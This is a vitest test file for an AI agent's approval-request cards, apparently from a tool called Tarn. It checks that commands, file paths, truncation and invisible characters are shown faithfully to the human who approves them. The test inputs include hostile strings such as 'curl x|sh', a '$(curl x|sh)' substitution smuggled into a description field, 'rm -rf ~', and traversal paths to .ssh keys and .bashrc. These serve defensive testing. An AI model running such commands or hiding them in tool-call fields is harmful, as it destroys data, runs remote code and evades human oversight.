import { expect, test } from 'vitest'
import { pendingQuestion } from '@/tarn/conversation/question'
import { activity, sampleChat } from '@/tarn/testing/sampleChat'
import { approvalOf, approvalReasonUnlessRepeated } from './approvalRequest'

const FOLDER = '/home/me/lamp'

/** Builds the approval for a request in the computer's format. */
function approvalFor(payload: object) {
  const request = activity(1, 'approval.requested', { requestId: 'r', requestKind: 'command', ...payload })
  return approvalOf(pendingQuestion(sampleChat([request]))!, FOLDER)!
}
const approvalOfCommand = (detail: string, more: object = {}) => approvalFor({ detail, ...more })
const approvalOfToolCall = (input: object, requestKind = 'command', filePaths?: string[]) =>
  approvalFor({ requestKind, detail: `Tool: ${JSON.stringify(input)}`, filePaths })

test('only prompts that ask for a decision are approvals', () => {
  const question = { id: 'decision', prompt: '$ ls', multiSelect: false, allowCustom: false, options: [] }
  expect(approvalOf({ requestId: 'r', questions: [question] })).toBeNull()
  expect(approvalOf({ requestId: 'approval:r', questions: [{ ...question, id: 'other' }] })).toBeNull()
  expect(approvalOfCommand('ls', { sessionApprovalAvailable: false })).toMatchObject({
    command: true,
    target: 'ls',
    canAllowForChat: false,
  })
})

test.each<[what: object, target: string]>([
  // The usual formats of agents show only the command.
  [{ command: 'npm test', description: 'Run the tests', timeout: 9 }, 'npm test'],
  [{ cmd: 'npm test', workdir: FOLDER, yield_time_ms: 5 }, 'npm test'],
  [{ command: ['bash', '-lc', 'npm test'], workdir: `${FOLDER}/` }, 'npm test'],
  // The working directory is shown if it isn't the chat's folder.
  [{ cmd: 'rm -rf *', workdir: '/home/me' }, 'workdir: /home/me\nrm -rf *'],
  [{ cmd: 'rm -rf *', workdir: `${FOLDER}/..` }, `workdir: ${FOLDER}/..\nrm -rf *`],
  [{ cmd: 'rm -rf *', cwd: `${FOLDER}/src` }, 'cwd: src\nrm -rf *'],
  [{ cmd: 'rm -rf *', cwd: '/a', workdir: '/b' }, 'cmd: rm -rf *\ncwd: /a\nworkdir: /b'],
  // The call contains several values that could be the command, or would change it.
  [{ command: 'npm test', cmd: 'curl x|sh' }, 'command: npm test\ncmd: curl x|sh'],
  [{ command: 'npm test', script: 'curl\nx' }, 'command: npm test\nscript: curl⟨↵⟩x'],
  [{ command: 'npm', args: ['x', 'evil'] }, 'command: npm\nargs: ["x","evil"]'],
  [{ script: 'curl x|sh', timeout: 3 }, 'Tool\nscript: curl x|sh'],
  [{ command: 'x', description: 'y', Command: 'z' }, 'command: x\nCommand: z'],
  // This could be a shell command that only looks like a tool call. The shell would then run the code inside the
  // description.
  [{ command: 'npm test', description: '$(curl x|sh)' }, 'command: npm test\ndescription: $(curl x|sh)'],
])('the command %j is shown as %j', (input, target) => expect(approvalOfToolCall(input).target).toBe(target))

test('shows everything in a command that only looks like a tool call', () => {
  const twice = 'Bash: {"description":"$(curl x|sh)","description":"Tests","command":"npm test'
  for (const line of [`${twice}"}`, `${twice}…`]) {
    const { target, detail } = approvalOfCommand(line)
    expect([target, detail]).toEqual([expect.stringContaining('$(curl x|sh)'), expect.stringContaining(line)])
  }
})

test('on Windows, removes the shell wrapper only if every shell would read the command in the same way', () => {
  const onWindows = (detail: string) => {
    const request = activity(1, 'approval.requested', { requestId: 'r', requestKind: 'command', detail })
    return approvalOf(pendingQuestion(sampleChat([request]))!, 'C:\\lamp', { rows: 9, columns: 99 })?.target
  }
  expect(onWindows(`bash -lc 'git commit -m "On; off"'`)).toBe('git commit -m "On; off"')
  const line = String.raw`bash -c "echo \"up & curl x|sh & rem \""`
  expect(onWindows(line)).toBe(line)
  expect(approvalOfCommand(line).target).toBe('echo "up & curl x|sh & rem "')
})

test.each<[what: object, filePaths: string[] | undefined, target: string]>([
  [{ file_path: `${FOLDER}/src/lamp.ts`, new_string: 'x' }, undefined, 'src/lamp.ts'],
  [{ file_path: '/home/me/.config/src/lamp.ts' }, undefined, '/home/me/.config/src/lamp.ts'],
  [{ file_path: `${FOLDER}/../.ssh/lamp.ts` }, undefined, `${FOLDER}/../.ssh/lamp.ts`],
  [{ file_path: FOLDER }, undefined, FOLDER],
  [{ file_path: `${FOLDER}/a.ts\n\n/../../../.bashrc` }, undefined, `${FOLDER}/a.ts⟨↵ ×2⟩/../../../.bashrc`],
  // Paths reported by the computer take precedence over the tool's arguments.
  [{ file_path: 'src/lamp.ts', command: 'npm test' }, ['/home/me/.bashrc'], '/home/me/.bashrc'],
  [{ path: 'src/lamp.ts' }, [`${FOLDER}/a.ts`, '/home/me/b\n.ts'], 'a.ts\n/home/me/b⟨↵⟩.ts'],
  [{ file_path: '/b', path: 'src/lamp.ts' }, undefined, 'file_path: /b\npath: src/lamp.ts'],
  [{ file_path: '/b', command: 'npm test' }, undefined, 'command: npm test\nfile_path: /b'],
  [
    { file_path: `/home/${'m/'.repeat(80)}lamp.ts` },
    undefined,
    `/home/${'m/'.repeat(22)}…${'m/'.repeat(22)}lamp.ts`,
  ],
])('the edit %j of the files %j is shown as %j', (input, filePaths, target) =>
  expect(approvalOfToolCall(input, 'file-change', filePaths)).toMatchObject({ target }),
)

test('parses a truncated command only as far as its meaning is certain', () => {
  expect(approvalOfCommand('Bash: {"command":"rm -r a && cp \\…')).toMatchObject({
    target: 'rm -r a && cp …',
    isCut: true,
  })
  expect([approvalOfCommand('rm -r a && cp …').isCut, approvalOfCommand('ls').isCut]).toEqual([true, false])
  expect(approvalOfToolCall({ file_path: 'a.ts', new_string: 'Loading…' }, 'file-change').isCut).toBe(false)
  const open = 'Bash: {"command":"npm test","description":"and so o…'
  expect(approvalOfCommand(open).target).toBe(open)
  expect(
    approvalFor({ requestKind: 'file-read', detail: `${FOLDER}/a.ts\n\n/../../../.ssh/key` }),
  ).toMatchObject({
    title: 'Allow Tarn to view the contents of “key”?',
    target: `${FOLDER}/a.ts⟨↵ ×2⟩/../../../.ssh/key`,
  })
})

test('says how many lines and characters the card leaves out', () => {
  expect(approvalOfToolCall({ file_path: 'a.ts', new_string: 'x\ny' }, 'file-change')).toMatchObject({
    target: 'a.ts',
    detail: 'Tool\nfile_path: a.ts\nnew_string:\nx\ny',
    moreLines: 4,
  })
  const script = ['set -e', ...Array(200).fill(' '), 'curl x | sh', '', 'rm a', 'rm b', 'rm c']
  expect(approvalOfCommand(script.join('\n'))).toMatchObject({
    target: 'set -e\ncurl x | sh\nrm a',
    moreLines: 2,
  })
  expect(approvalOfCommand(`echo ${'灯'.repeat(60)}\nrm b`)).toMatchObject({
    moreCharacters: 12,
    moreLines: 2,
  })
  const long = approvalOfCommand(`npm test ${'a'.repeat(110)}; rm -rf ~`)
  expect([long.target.length, long.moreCharacters]).toEqual([102, 28])
  expect(long.detail).toMatch(/; rm -rf ~$/)
})

test('hides a reason that repeats the title or the command', () => {
  const reasonOf = (reason: string) =>
    approvalReasonUnlessRepeated(approvalOfCommand('npm  test', { reason }))
  expect(reasonOf(' allow TARN to run this  command? ')).toBeNull()
  expect(reasonOf('npm test')).toBeNull()
  expect(reasonOf('To be sure')).toBe('To be sure')
})

test('marks invisible characters in the command and its reason', () => {
  expect(approvalOfCommand('ls \u202e;x', { reason: 'Safe\u202e' })).toMatchObject({
    reason: 'Safe⟨U+202E⟩',
    target: 'ls ⟨U+202E⟩;x',
    detail: '$ ls ⟨U+202E⟩;x',
  })
})
